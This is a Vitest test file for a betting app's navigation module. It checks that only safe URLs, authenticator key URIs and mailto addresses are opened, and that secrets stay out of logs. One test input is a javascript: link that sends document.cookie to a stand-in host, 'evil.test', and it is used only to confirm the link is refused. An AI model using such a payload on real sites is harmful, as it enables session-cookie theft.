import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { AdwRaceId, ProgramDate } from '#/models/adw/racing_ids';
import { AppState } from '#/models/app_state';
import { PotLotteryId, VBetLotteryId } from '#/models/lottery_games/lottery';
import { SetAvailableLobbyTypes } from '#/store/actions/lobby_actions';
import { AppStore } from '#/store/app_store';
import { captureLogs } from '#/test_support/log_capture';
import { recordRouterVisits } from '#/test_support/recording_router';
import { dialogHost } from './dialog_host';
import { setActiveRouter } from './nav';
import { InMemoryPageNavigator, InMemoryUrlOpener, mailtoUrl, Navigations } from './navigations';

let urls: InMemoryUrlOpener;
let pages: InMemoryPageNavigator;

beforeEach(() => {
  urls = new InMemoryUrlOpener();
  pages = new InMemoryPageNavigator();
  Navigations.install({ urlOpener: urls, pages });
});

afterEach(() => dialogHost.reset());

describe('Navigations.launchUrl', () => {
  it.each([
    ['https://help.example.com/a?b=1', ['https://help.example.com/a?b=1']],
    ['http://help.example.com/a', []],
    // A development or test build (as this one) opens the local stand-in sites on loopback, and no other http.
    ['http://127.0.0.1:8795/greendot?form=f-1', ['http://127.0.0.1:8795/greendot?form=f-1']],
    ['http://127.0.0.1.example.com/a', []],
    ['javascript:alert(1)', []],
    ['mailto:someone@example.com', []],
    ['intent://scan/#Intent;scheme=zxing;end', []],
    ['not a url', []],
  ])('%s opens %j', (text, opened) => {
    const logs = captureLogs();
    Navigations.launchUrl(text);
    logs.stop();
    expect(urls.opened).toEqual(opened);
    expect(logs.records.some((record) => record.level === 'SHOUT' && record.loggerName === 'Navigator')).toBe(
      opened.length === 0,
    );
  });
});

describe('Navigations.launchUrl refusals in the log', () => {
  it.each([
    {
      link: 'a plain-http link with a token',
      text: 'http://help.example.com/reset?token=s3cr3t',
      message: 'launchUrl refused the scheme http:',
    },
    {
      link: 'a script link',
      text: 'javascript:fetch("//evil.test/?c="+document.cookie)//s3cr3t',
      message: 'launchUrl refused the scheme javascript:',
    },
    {
      link: 'plain text',
      text: 's3cr3t is not an address',
      message: 'launchUrl refused an address that does not parse',
    },
    {
      link: 'a long link that does not parse',
      text: `https://help.example.com:99999/${'s3cr3t'.repeat(1000)}`,
      message: 'launchUrl refused an address that does not parse',
    },
  ])('$link logs "$message" and nothing of the link', ({ text, message }) => {
    const logs = captureLogs();
    Navigations.launchUrl(text);
    logs.stop();
    expect(logs.records.map((record) => record.message)).toEqual([message]);
  });
});

describe('Navigations.launchAuthenticatorUri', () => {
  const keyUri = 'otpauth://totp/Tamrel:player%40example.com?secret=JBSWY3DPEHPK3PXP&issuer=Tamrel';

  it('hands the time-based key URI to the opener as it is', () => {
    Navigations.launchAuthenticatorUri(keyUri);
    expect(urls.opened).toEqual([keyUri]);
  });

  it.each([
    ['a web address', 'https://example.com/?secret=JBSWY3DPEHPK3PXP'],
    ['a counter-based key', 'otpauth://hotp/Tamrel:p?secret=JBSWY3DPEHPK3PXP'],
    ['a key URI without a secret', 'otpauth://totp/Tamrel:p?issuer=Tamrel'],
    ['a key URI without a label', 'otpauth://totp/?secret=JBSWY3DPEHPK3PXP'],
    ['another host', 'otpauth://totp.example.com/p?secret=JBSWY3DPEHPK3PXP'],
    ['a user part', 'otpauth://someone@totp/p?secret=JBSWY3DPEHPK3PXP'],
    ['a script', 'javascript:alert(1)//otpauth://totp/p?secret=JBSWY3DPEHPK3PXP'],
    ['plain text', 'JBSWY3DPEHPK3PXP'],
  ])('refuses %s, opens nothing and keeps the secret out of the log', (_, text) => {
    const logs = captureLogs();
    expect(() => Navigations.launchAuthenticatorUri(text)).toThrow();
    logs.stop();
    expect(urls.opened).toEqual([]);
    expect(logs.records.map((record) => record.message).join('\n')).not.toContain('JBSWY3DPEHPK3PXP');
    expect(logs.records).toHaveLength(1);
  });

  it('leaves launchUrl https-only for key URIs', () => {
    const logs = captureLogs();
    Navigations.launchUrl(keyUri);
    logs.stop();
    expect(urls.opened).toEqual([]);
  });
});

describe('mailtoUrl', () => {
  it.each([
    ['help@example.com', 'mailto:help@example.com'],
    ['o+k@example.com', 'mailto:o%2Bk@example.com'],
    ['help@example.com?body=x', undefined],
    ['two@at@example.com', undefined],
    ['', undefined],
  ])('%j gives %j', (address, expected) => {
    expect(mailtoUrl(address)).toBe(expected);
  });
});

describe('Navigations dialogs and back', () => {
  it('closeDialog without a dialog is refused and logged; with one it closes it with the result', async () => {
    const logs = captureLogs();
    Navigations.closeDialog();
    logs.stop();
    expect(logs.records.map((record) => record.message)).toContain(
      'closeDialog called when there is no dialog on top!',
    );

    const closed = Navigations.showPopupDialog<string>(() => null);
    Navigations.closeDialog('done');
    await expect(closed).resolves.toBe('done');
  });

  it('navigateBack closes the dialog on top first, then the page', () => {
    void Navigations.showPopupDialog(() => null);
    Navigations.navigateBack();
    expect(dialogHost.hasDialog).toBe(false);
    expect(pages.closedScreens).toBe(0);
    Navigations.navigateBack();
    expect(pages.closedScreens).toBe(1);
  });
});

describe('the typed navigations', () => {
  beforeEach(() => AppStore.init(AppState.initialState()));
  afterEach(() => setActiveRouter(undefined));

  const race = AdwRaceId.of(ProgramDate.parse('2024-03-07'), 'ALB', 5);

  it.each<[string, string, () => void, string]>([
    [
      'the default lobby is the first listed tab',
      '/lobby',
      () => {
        AppStore.dispatch(new SetAvailableLobbyTypes(['ADW', 'LOTTERY']));
        Navigations.navigateToDefaultLobby();
      },
      '/lobby?lobbyType=adw',
    ],
    [
      'a pot lottery opens its picks',
      '/lobby',
      () => Navigations.navigateToLotteryPicks(new PotLotteryId(12, 'P5')),
      '/lobby/lottery-picks?betType=P5&gameId=12',
    ],
    [
      'a virtual-bet lottery opens its own picks',
      '/lobby',
      () => Navigations.navigateToLotteryPicks(new VBetLotteryId(12, 'V64')),
      '/lobby/vbet-lottery-picks?betType=V64&gameId=12',
    ],
    [
      'a race without a saved wager or a panel drops the keys of both, also those of an earlier visit',
      '/lobby?wagerId=W9&betsPanelType=SavedBets',
      () => Navigations.navigateToAdwWagering(race),
      '/lobby/live-racing?programDate=2024-03-07&programName=ALB&raceNumber=5',
    ],
    [
      'the profile leaves behind the keys of the wallet and a contest seen before, and keeps the tab',
      '/lobby/wallet?lobbyType=instant-games&paymentTransactionType=deposit&contestId=104',
      () => Navigations.navigateToProfile(),
      '/lobby/profile?lobbyType=instant-games',
    ],
    [
      "the transactions drop a contest's and the wallet's keys that earlier screens left in the address",
      '/lobby?lobbyType=contests&contestId=104&paymentTransactionType=withdraw',
      () => Navigations.navigateToTransactions(),
      '/lobby/transactions?lobbyType=contests',
    ],
  ])('%s', (_case, from, navigate, url) => {
    const visited = recordRouterVisits(`https://app.test${from}`);
    navigate();
    expect(visited).toEqual([url]);
  });

  it('opens no self-exclusion form outside the one edition that has it', () => {
    // Even where a build names the regulator's form.
    vi.stubEnv('VITE_SELF_EXCLUSION_FORM_ORIGIN', 'https://forms.example.gov');
    try {
      Navigations.navigateToVenzoroSelfExclusion();
    } finally {
      vi.unstubAllEnvs();
    }
    expect([urls.opened, dialogHost.hasDialog]).toEqual([[], false]);
  });
});
